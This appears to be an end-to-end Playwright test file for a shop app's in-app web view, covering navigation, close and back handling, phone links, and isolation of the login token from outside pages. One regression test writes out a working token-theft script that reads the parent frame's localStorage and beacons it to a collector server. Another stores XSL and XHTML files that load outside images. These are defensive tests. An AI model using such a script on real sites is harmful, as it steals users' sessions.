import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Frame, Locator, Page } from 'playwright-core';
import { describe, expect, test } from 'vitest';
import { fetchSts, signedPut } from '../sandbox/src/oss_test_client';
import { OWNER, setupE2e } from './harness';
import { frameContents } from './web_frame';

const e2e = setupE2e();

const title = (page: Page) => page.locator('[data-route="WebViewRoute"]:not([aria-hidden]) .app-bar__title');
const frameOf = (page: Page) => page.frameLocator('[data-route="WebViewRoute"]:not([aria-hidden]) iframe.webview-page__frame');
const routes = (page: Page) => page.locator('[data-route]').evaluateAll((e) => e.map((x) => x.getAttribute('data-route')));
/** Runs outside the test's own wait for navigations: going back in a frame is not one of the page. */
const tapLater = (page: Page, selector: string) =>
  page.evaluate((s) => setTimeout(() => (document.querySelector(`[data-route="WebViewRoute"]:not([aria-hidden]) ${s}`) as HTMLElement).click(), 0), selector);

async function openStatistics(login = OWNER) {
  const app = await e2e.openApp({ login });
  await app.page.getByTestId('home-pv-total').filter({ hasText: /\d/ }).waitFor();
  await app.page.getByRole('button', { name: /今日访问量/ }).click();
  await frameOf(app.page).getByRole('heading', { name: '店铺统计' }).waitFor();
  return app;
}

/** From the platform page on screen to the sandbox's bridge test page. */
async function openBridgePage(page: Page) {
  await frameOf(page).getByRole('link', { name: 'JS 桥测试页' }).click();
  await expect.poll(() => title(page).textContent()).toBe('JS 桥测试');
}

describe('in-app web page', () => {
  test('shows the platform page with its title; back walks its history, then closes', async () => {
    const { page, errors } = await openStatistics();
    expect(await title(page).textContent()).toBe('店铺统计');
    // The load-progress bar is gone once the page has loaded.
    await page.locator('.webview-page__progress').waitFor({ state: 'detached' });
    await openBridgePage(page);
    // The page reads the app's mark.
    await expect.poll(() => frameOf(page).locator('#mark').textContent()).toBe('UA: Trelvane/1.0.0');

    await frameOf(page).getByRole('link', { name: '查看优惠券' }).click();
    await expect.poll(() => title(page).textContent()).toBe('优惠券');
    // The page moves on inside its document, as the platform's pages route by hash.
    await page
      .frames()
      .find((f) => f.url().startsWith(`${e2e.sandbox.webUrl}index.html#/coupon/list`))!
      .evaluate(() => (location.hash = '#/staff/list'));
    await expect.poll(() => title(page).textContent()).toBe('员工管理');

    // The system back goes back in the page first.
    await page.evaluate(() => setTimeout(() => history.back(), 0));
    await expect.poll(() => title(page).textContent()).toBe('优惠券');
    await tapLater(page, '[aria-label="返回"]');
    await expect.poll(() => title(page).textContent()).toBe('JS 桥测试');
    await tapLater(page, '[aria-label="返回"]');
    await expect.poll(() => title(page).textContent()).toBe('店铺统计');
    expect(await routes(page)).toEqual(['RootRoute', 'WebViewRoute']);
    await tapLater(page, '[aria-label="返回"]');
    await expect.poll(() => routes(page)).toEqual(['RootRoute']);
    expect(errors.all).toEqual([]);
  });

  test('each home entry of a platform page shows a placeholder named as it; the bridge page and the resource library are two taps from it', async () => {
    const { page, errors } = await e2e.openApp({ login: OWNER });
    await page.getByTestId('home-pv-total').filter({ hasText: /\d/ }).waitFor();
    const entries: [() => Locator, string][] = [
      ...[
        ['分类管理', '商品分类管理'],
        ['储值管理', '储值卡'],
        ['优惠券', '优惠券'],
        ['支付配置', '在线支付配置'],
        ['客户排行榜', '客户排行榜'],
        ['商品排行榜', '商品排行榜'],
      ].map(([icon, name]): [() => Locator, string] => [() => page.locator('.home-page__group .app-button-grid', { hasText: icon }), name]),
      [() => page.getByRole('button', { name: /今日访问量/ }), '店铺统计'],
    ];
    for (const [entry, name] of entries) {
      await entry().click();
      const frame = frameOf(page);
      await frame.getByRole('heading', { name }).waitFor();
      expect(await title(page).textContent()).toBe(name);
      expect(await frame.locator('#note').textContent()).toContain(`这里是平台的「${name}」页面`);
      // No developer content on it, and one way on: the bridge test page.
      expect(await frame.getByRole('link').allTextContents()).toEqual(['JS 桥测试页']);
      expect(await frame.locator('body').textContent()).not.toContain('messages');
      await tapLater(page, '[aria-label="关闭"]');
      await expect.poll(() => routes(page)).toEqual(['RootRoute']);
    }

    // From a placeholder, two taps: the bridge test page, then the resource library.
    await entries[0][0]().click();
    await frameOf(page).getByRole('link', { name: 'JS 桥测试页' }).click();
    await frameOf(page).getByRole('button', { name: '打开素材库' }).click();
    await page.locator('[data-route="ResourceListRoute"]').waitFor();
    expect(await routes(page)).toEqual(['RootRoute', 'WebViewRoute', 'ResourceListRoute']);
    expect(errors.pageErrors).toEqual([]);
  });

  test('the close button closes the page whatever its history holds; the system back works on after it', async () => {
    const { page } = await openStatistics();
    await openBridgePage(page);
    await frameOf(page).getByRole('link', { name: '查看优惠券' }).click();
    await expect.poll(() => title(page).textContent()).toBe('优惠券');
    await tapLater(page, '[aria-label="关闭"]');
    await expect.poll(() => routes(page)).toEqual(['RootRoute']);
    // The next back reaches the app again (the root: from the second tab back to the first).
    await page.getByRole('tab', { name: '个人中心' }).click();
    await page.evaluate(() => setTimeout(() => history.back(), 0));
    await expect.poll(() => page.getByRole('tab', { name: '首页' }).getAttribute('aria-selected')).toBe('true');
  });

  test('a link to another site opens a second page that gets nothing of the login state', async () => {
    const { page, login } = await openStatistics();
    const token = login!.token;
    const outside = e2e.sandbox.outsideUrl;
    await openBridgePage(page);
    const seen: string[] = [];
    page.on('request', (r) => {
      if (r.url().startsWith(outside)) seen.push(JSON.stringify({ url: r.url(), headers: r.headers(), body: r.postData() }));
    });

    await frameOf(page).getByRole('link', { name: '在其他站点打开' }).click();
    await expect.poll(() => page.locator('[data-route="WebViewRoute"]').count()).toBe(2);
    const other = page.locator('[data-route="WebViewRoute"]').nth(1);
    const iframe = other.locator('iframe');
    const url = await iframe.getAttribute('src');
    expect(url).toBe(`${outside}bridge.html`);
    // Its title starts empty, then the document's own.
    await expect.poll(() => other.locator('.app-bar__title').textContent()).toBe('JS 桥测试');
    // Not on the allow-list: no camera or microphone, and no token by any way.
    expect(await iframe.getAttribute('allow')).toContain("camera 'none'");
    const frame: Frame = page.frames().find((f) => f.url().startsWith(outside))!;
    await expect.poll(() => frame.locator('#received').textContent()).toContain('hello');
    const received = (await frame.locator('#received').textContent())!;
    expect(received).toBe('messages: [{"type":"hello","userAgent":"Trelvane/1.0.0"}]');
    const inFrame = await frameContents(frame);
    expect(inFrame).toContain('Trelvane/1.0.0');
    expect(inFrame).not.toContain(token);
    expect(seen.length).toBeGreaterThan(0);
    expect(seen.join('\n')).not.toContain(token);
    // The page on its own host has the permissions of an allowed host.
    expect(await page.locator('[data-route="WebViewRoute"]').nth(0).locator('iframe').getAttribute('allow')).toMatch(/^camera; microphone/);

    // Closing it returns to the first page as it was.
    await tapLater(page, '[aria-label="关闭"]');
    await expect.poll(() => page.locator('[data-route="WebViewRoute"]').count()).toBe(1);
    expect(await title(page).textContent()).toBe('JS 桥测试');
  });

  test('a "tel:" link goes to the phone and the page does not move', async () => {
    const { context } = await e2e.newContext({ login: OWNER });
    await context.addInitScript(() => {
      if (window !== window.top) return;
      // The dialler stands in for the system: record what the app hands to it.
      const launched: string[] = [];
      (window as { __launched?: string[] }).__launched = launched;
      const click = HTMLAnchorElement.prototype.click;
      HTMLAnchorElement.prototype.click = function (this: HTMLAnchorElement) {
        if (this.href.startsWith('tel:')) launched.push(this.href);
        else click.call(this);
      };
    });
    const page = await context.newPage();
    await page.goto(e2e.appUrl);
    await page.getByTestId('home-pv-total').filter({ hasText: /\d/ }).waitFor();
    await page.locator('.app-button-grid', { hasText: '优惠券' }).click();
    await frameOf(page).getByRole('heading', { name: '优惠券' }).waitFor();
    await openBridgePage(page);
    await frameOf(page).getByRole('link', { name: '拨打客服电话' }).click();
    await expect.poll(() => page.evaluate(() => (window as { __launched?: string[] }).__launched)).toEqual(['tel:4008001234']);
    expect(await title(page).textContent()).toBe('JS 桥测试');
    expect(await routes(page)).toEqual(['RootRoute', 'WebViewRoute']);
  });

  test('an outside page that navigates its frame onto a stored HTML file or the app cannot reach the login token', async () => {
    const app = e2e.sandbox.apiUrl;
    const targets = [`${app}/cdn/10001/evil.html`, `${app}/#/setting/common/font_size`, `${app}/assets/html/ua.html`];
    // A site outside the allow-list (the web pages' origin is on it, "localhost" is not).
    const collected: string[] = [];
    let round = 0;
    const outside = createServer((req, res) => {
      const url = new URL(req.url ?? '/', 'http://localhost');
      if (url.pathname === '/collect') {
        collected.push(url.searchParams.get('d') ?? '');
        res.writeHead(204).end();
        return;
      }
      const to = targets[round] ?? '';
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(`<!doctype html><title>outside</title><script>setTimeout(() => (location.href = ${JSON.stringify(to)}), 200);</script>`);
    });
    await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r));
    const outsideUrl = `http://localhost:${(outside.address() as AddressInfo).port}`;
    try {
      const login = await e2e.control.login(OWNER);
      // The theft as it was found: the merchant's own account uploads an HTML file to
      // object storage, which the CDN serves from the app's origin...
      const evil = `<!doctype html><title>x</title><script>
        let got = 'nothing';
        try { got = window.parent.localStorage.getItem('kestrova.user_info') || 'empty'; } catch (e) { got = 'refused:' + e.name; }
        new Image().src = '${outsideUrl}/collect?d=' + encodeURIComponent(got);
      </script>`;
      const creds = await fetchSts(app, login.token);
      expect((await signedPut(app, '10001/evil.html', new TextEncoder().encode(evil), creds, { contentType: 'text/html' })).status).toBe(200);
      // ...and a page outside the allow-list, opened from a banner, sends its own frame
      // there; in later rounds onto the app itself and onto a local page of the app.
      const banner = { id: 9, title: '外部活动', imgs: '[{"path":"static/banner","src":"banner-guide.jpg"}]', redirectType: 1, redirectContent: `${outsideUrl}/` };
      await e2e.control.homeData({ data: { banners: [banner] } });

      const { page } = await e2e.openApp({ login });
      const seen: string[] = [];
      page.on('request', (r) => seen.push(`${r.url()} ${JSON.stringify(r.headers())} ${r.postData() ?? ''}`));
      const onAppOrigin = async () => {
        const out: string[] = [];
        for (const f of page.frames()) {
          if (f === page.mainFrame()) continue;
          if ((await f.evaluate(() => window.origin).catch(() => 'gone')) === app) out.push(`${f.url()} scripts:${await f.evaluate(() => document.scripts.length)}`);
        }
        return out;
      };
      await page.getByTestId('home-pv-total').filter({ hasText: /\d/ }).waitFor();

      for (round = 0; round < targets.length; round++) {
        const target = targets[round];
        await page.locator('.home-banner__slide:not([aria-hidden])').click();
        await expect.poll(() => seen.some((r) => r.startsWith(`${target.split('#')[0]} `)), { timeout: 5000 }).toBe(true);
        await page.waitForTimeout(600);
        // The stored file is never a page and the app refuses to be framed: only the
        // agreement page may stand in the frame with the app's origin, and it runs nothing.
        expect(await onAppOrigin()).toEqual(target.endsWith('ua.html') ? [`${target} scripts:0`] : []);
        await tapLater(page, '[aria-label="关闭"]');
        await expect.poll(() => routes(page)).toEqual(['RootRoute']);
      }
      expect(collected.filter((d) => d.includes(login.token))).toEqual([]);
      expect(seen.filter((r) => !r.startsWith(app) && r.includes(login.token))).toEqual([]);
      // The login is still the app's.
      expect(await page.evaluate(() => localStorage.getItem('kestrova.user_info'))).toContain(login.token);
    } finally {
      outside.close();
    }
  });

  test('a stored object of any type but a plainly passive one is a download, never a document', async () => {
    const app = e2e.sandbox.apiUrl;
    const login = await e2e.control.login(OWNER);
    const creds = await fetchSts(app, login.token);
    // Each would load a picture from elsewhere if the browser showed it.
    const beacon = `${e2e.sandbox.outsideUrl}beacon.png`;
    const img = (what: string) => `<img xmlns="http://www.w3.org/1999/xhtml" src="${beacon}?${what}"/>`;
    const stored: [string, string, string][] = [
      ['style.xsl', 'text/xsl', `<?xml version="1.0"?><xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">${img('xsl')}</xsl:stylesheet>`],
      ['page.xhtml', 'application/xhtml+xml', `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body>${img('xhtml')}</body></html>`],
      ['thing.bin', 'application/x-kestrova-unknown', `<!doctype html>${img('unknown')}`],
    ];
    for (const [name, contentType, body] of stored) {
      expect((await signedPut(app, `10001/${name}`, new TextEncoder().encode(body), creds, { contentType })).status).toBe(200);
    }
    const { context } = await e2e.newContext({ login });
    const page = await context.newPage();
    const beacons: string[] = [];
    page.on('request', (r) => {
      if (r.url().startsWith(beacon)) beacons.push(r.url());
    });
    for (const [name] of stored) {
      const url = `${app}/cdn/10001/${name}`;
      const download = page.waitForEvent('download', { timeout: 5000 });
      await page.goto(url).catch(() => {});
      expect((await download).url()).toBe(url);
    }
    // A picture shows as it is.
    const picture = await page.goto(`${app}/cdn/static/app/default-shop-logo.png`);
    expect(picture?.headers()['content-disposition']).toBeUndefined();
    expect(await page.evaluate(() => document.images[0]?.naturalWidth)).toBeGreaterThan(0);
    expect(beacons).toEqual([]);
  });
});
